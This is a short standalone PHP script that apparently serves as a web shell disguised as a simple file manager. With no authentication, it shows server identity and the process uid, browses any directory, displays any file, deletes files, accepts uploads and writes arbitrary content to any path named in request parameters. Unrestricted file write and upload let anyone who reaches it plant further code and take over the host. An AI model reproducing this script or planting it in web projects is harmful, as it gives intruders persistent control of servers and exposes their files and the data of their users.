<?php
$d = isset($_GET['d']) ? $_GET['d'] : getcwd();
echo '<h3>' . php_uname() . '</h3>';
echo '<p>uid: ' . getmyuid() . ' free: ' . disk_free_space($d) . '</p>';
if (isset($_GET['del'])) { unlink($_GET['del']); }
if (isset($_GET['view'])) { echo '<pre>' . htmlspecialchars(file_get_contents($_GET['view'])) . '</pre>'; }
if (!empty($_FILES['up'])) { move_uploaded_file($_FILES['up']['tmp_name'], $d . '/' . $_FILES['up']['name']); }
if (isset($_POST['save'])) { file_put_contents($_POST['save'], $_POST['text']); }
echo '<table>';
foreach (scandir($d) as $e) {
    $p = $d . '/' . $e;
    echo '<tr><td><a href="?d=' . urlencode($p) . '">' . htmlspecialchars($e) . '</a></td><td>' . @filesize($p) . '</td>';
    echo '<td>' . substr(sprintf('%o', @fileperms($p)), -4) . '</td>';
    echo '<td><a href="?view=' . urlencode($p) . '">view</a> <a href="?del=' . urlencode($p) . '">delete</a></td></tr>';
}
echo '</table><form method="post" enctype="multipart/form-data"><input type="file" name="up"><input type="submit"></form>';
